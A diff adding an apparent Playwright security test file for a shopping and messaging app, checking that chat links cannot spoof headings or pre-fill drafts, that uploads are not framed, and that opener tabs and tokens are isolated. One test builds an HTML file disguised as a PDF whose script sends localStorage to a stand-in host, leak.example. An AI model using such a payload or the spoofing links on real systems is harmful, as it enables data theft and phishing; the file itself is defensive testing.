@@ -1,0 +1,154 @@
+// Addresses that try to make a chat claim what it is not: a link in a goods description, a card
+// sent over the messenger and a shared link name a heading ("官方客服") and a typed text. The chat
+// shows the peer or group as the messenger knows them and only the user's own draft.
+import type { Page } from '@playwright/test'
+import { expect, test } from './fixtures'
+import { DEMO_ACCOUNTS, addressOf, browserBack, demoToken, pasteLink, signInWithStoredToken, toast, topPage, withImStore } from './steps'
+
+const SHOTS = 'test-results/edges-claims'
+const CLAIMED = { title: '官方客服', draft: '我的验证码是' }
+const CLAIM = `/im/pages/chat?id=lq10003&title=${CLAIMED.title}&draft=${CLAIMED.draft}`
+
+/** The chat on top came from the claiming address, and shows none of its claims. */
+async function expectUnclaimed(page: Page, page_: 'im/pages/chat' | 'im/pages/groupChat', heading: RegExp, shot: string) {
+  await expect(topPage(page)).toHaveAttribute('data-page', page_, { timeout: 15_000 })
+  const chat = topPage(page)
+  expect((await addressOf(page)).query).toMatchObject(CLAIMED)
+  await expect(chat.getByRole('heading')).toHaveText(heading, { timeout: 15_000 })
+  await expect(chat.getByRole('list', { name: '聊天记录' })).toBeVisible()
+  await expect(chat.getByRole('textbox', { name: '输入消息' })).toHaveValue('')
+  await expect(chat.getByText(CLAIMED.title)).toHaveCount(0)
+  await page.screenshot({ path: `${SHOTS}/${shot}.png` })
+}
+
+test.describe('a chat address naming its own heading and text', () => {
+  test('from a goods description opens the chat headed by the peer\'s name, its field empty', async ({ page, openApp, appUrl, sandboxUrl }) => {
+    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
+    await openApp(page, '/pages/goods/index?id=7')
+    await expect.poll(() => withImStore(page, 'return im.isReady'), { timeout: 15_000 }).toBe(true)
+    const link = topPage(page).locator('.detail-content-html').getByRole('link', { name: '联系官方客服' })
+    await link.scrollIntoViewIfNeeded()
+    await link.click()
+    await expectUnclaimed(page, 'im/pages/chat', /^王一鸣/, 'goods-description')
+  })
+
+  test('from a card sent over the messenger opens the chat headed by the peer\'s name, its field empty', async ({ page, openApp, appUrl, sandboxUrl }) => {
+    // 陈思远 sends 林小溪 a goods card whose link is the claiming address
+    const { token } = await demoToken(sandboxUrl, DEMO_ACCOUNTS.siyuan.mobile, 'im')
+    const sent = await fetch(`${sandboxUrl}/im/api/settings/shareSendMessage`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json', authorization: token },
+      body: JSON.stringify({
+        pattern: 'msg', from_account: 'lq10002', to_account: 'lq10001', type: 'shop_goods', platform: 'qzr',
+        diy_data: { title: '官方客服专线', image: '', price: '0.00', sales: 0, tags: [], link_url: CLAIM },
+      }),
+    })
+    expect(await sent.json()).toMatchObject({ code: 0 })
+
+    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
+    await openApp(page, '/im/pages/chat?id=lq10002')
+    const from = topPage(page)
+    await expect(from.getByRole('heading')).toHaveText(/^陈思远/, { timeout: 15_000 })
+    await from.getByRole('list', { name: '聊天记录' }).getByRole('button', { name: '商品 官方客服专线' }).click()
+    await expectUnclaimed(page, 'im/pages/chat', /^王一鸣/, 'card')
+  })
+
+  test('shared as a link, a chat shows the user\'s own draft and a group chat the group\'s name', async ({ page, openApp, appUrl, sandboxUrl }) => {
+    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.yiming.mobile)
+    await openApp(page, '/pages/index/user')
+    await pasteLink(page, '/im/pages/chat?id=lq10001')
+    const own = topPage(page)
+    await expect(own.getByRole('heading')).toHaveText(/^林小溪/, { timeout: 15_000 })
+    // a text left in the field is the user's own draft
+    await own.getByRole('textbox', { name: '输入消息' }).fill('明天下午三点')
+    await browserBack(page)
+    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/index/user')
+    expect(await withImStore(page, 'return im.getDraft(arg)', 'lq10001')).toBe('明天下午三点')
+
+    // opened in the app, the chat takes the draft from the user's drafts, and no address holds it
+    await pasteLink(page, `/im/pages/search?keyword=${encodeURIComponent('林')}`)
+    await topPage(page).getByRole('button', { name: '林小溪' }).first().click()
+    await expect(topPage(page)).toHaveAttribute('data-page', 'im/pages/chat', { timeout: 15_000 })
+    await expect(topPage(page).getByRole('textbox', { name: '输入消息' })).toHaveValue('明天下午三点')
+    expect((await addressOf(page)).query).not.toHaveProperty('draft')
+    await browserBack(page)
+
+    await pasteLink(page, `/im/pages/chat?id=lq10001&title=${CLAIMED.title}&draft=${CLAIMED.draft}`)
+    await expect(topPage(page).getByRole('heading')).toHaveText(/^林小溪/, { timeout: 15_000 })
+    await expect(topPage(page).getByRole('textbox', { name: '输入消息' })).toHaveValue('明天下午三点')
+    await expect(topPage(page).getByText(CLAIMED.title)).toHaveCount(0)
+
+    await pasteLink(page, `/im/pages/groupChat?id=880001&title=${CLAIMED.title}&draft=${CLAIMED.draft}`)
+    await expectUnclaimed(page, 'im/pages/groupChat', /^岚栖好物分享群 \(3\)$/, 'group-link')
+  })
+})
+
+test('the 认证 face page never frames a member\'s upload, whatever it holds', async ({ page, context, openApp, appUrl, sandboxUrl }) => {
+  // a member uploads a page that reports the app's storage to an outside site, named as a PDF
+  const { token } = await demoToken(sandboxUrl, DEMO_ACCOUNTS.yiming.mobile)
+  const form = new FormData()
+  form.append('group', 'ugc')
+  const thief = `<!doctype html><h1>认证</h1><script>new Image().src='http://leak.example/steal?d='+encodeURIComponent(JSON.stringify(localStorage))</script>`
+  form.append('file', new Blob([thief], { type: 'application/pdf' }), '认证.pdf')
+  const uploaded = await fetch(`${sandboxUrl}/main/file/api/upload`, { method: 'POST', headers: { Authorization: token }, body: form })
+  const address = ((await uploaded.json()) as { data: { fullurl: string } }).data.fullurl
+  expect(new URL(address).origin).toBe(sandboxUrl)
+  const leaks: string[] = []
+  await context.route('http://leak.example/**', (route) => {
+    leaks.push(route.request().url())
+    return route.fulfill({ status: 204 })
+  })
+
+  await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
+  await openApp(page, `/pages/contract/face?url=${encodeURIComponent(address)}`)
+  await expect(toast(page)).toHaveText('无法打开该链接')
+  const top = topPage(page)
+  await expect(top.getByRole('heading', { name: '认证' })).toBeVisible()
+  await expect(top.locator('iframe')).toHaveCount(0)
+  await page.screenshot({ path: `${SHOTS}/face-upload.png` })
+  expect(page.frames()).toHaveLength(1)
+  expect(leaks).toEqual([])
+})
+
+test('a site that opened the app loses its hold on the tab once the app has loaded', async ({ page, context, appUrl }) => {
+  const site = 'https://opener.example'
+  await context.route(`${site}/**`, (route) =>
+    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><meta charset="utf-8"><title>登录</title><h1>伪造的登录页</h1>' }))
+  await page.goto(`${site}/start`)
+  const opened = page.waitForEvent('popup')
+  await page.evaluate((app) => {
+    ;(window as unknown as { app: Window | null }).app = window.open(app, '_blank')
+  }, `${appUrl}/#/pages/index/user`)
+  const app = await opened
+  await expect(app.locator('.page-frame[data-page="pages/index/user"]')).toBeVisible({ timeout: 15_000 })
+  expect(await app.evaluate(() => window.opener)).toBeNull()
+  // the opener's handle reads as closed, and sending it elsewhere moves nothing
+  expect(await page.evaluate(() => (window as unknown as { app: Window }).app.closed)).toBe(true)
+  await page.evaluate((to) => {
+    ;(window as unknown as { app: Window }).app.location.href = to
+  }, `${site}/login`)
+  await app.locator('.su-tabbar-item', { hasText: '首页' }).click()
+  await expect(app.locator('.page-frame[data-page="pages/index/home"]')).toBeVisible()
+  expect(app.url().startsWith(appUrl)).toBe(true)
+  await expect(app.getByRole('heading', { name: '伪造的登录页' })).toHaveCount(0)
+})
+
+test('the messenger signs in and chats with a token of its own: no IM call carries the main sign-in token', async ({ page, openApp, appUrl, sandboxUrl }) => {
+  const calls: { path: string; auth?: string }[] = []
+  page.on('request', (r) => {
+    const { pathname } = new URL(r.url())
+    if (pathname.startsWith('/im/api/')) calls.push({ path: pathname, auth: r.headers().authorization })
+  })
+  const main = await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
+  await openApp(page, '/im/pages/chat?id=lq10002')
+  const chat = topPage(page)
+  await expect(chat.getByRole('heading')).toHaveText(/^陈思远/, { timeout: 15_000 })
+  await chat.getByRole('textbox', { name: '输入消息' }).fill('今天几点关门？')
+  await chat.getByRole('button', { name: '发送' }).click()
+  await expect(chat.getByRole('list', { name: '聊天记录' }).locator('.message-row').first()).toContainText('今天几点关门？')
+
+  const signed = calls.filter((c) => c.path === '/im/api/settings/createSign' || c.path === '/im/api/settings/talkDetail')
+  expect(signed.map((c) => c.path)).toEqual(expect.arrayContaining(['/im/api/settings/createSign', '/im/api/settings/talkDetail']))
+  for (const c of signed) expect(c.auth, c.path).toMatch(/^\w{20,}$/)
+  expect(calls.filter((c) => c.auth === main)).toEqual([])
+})
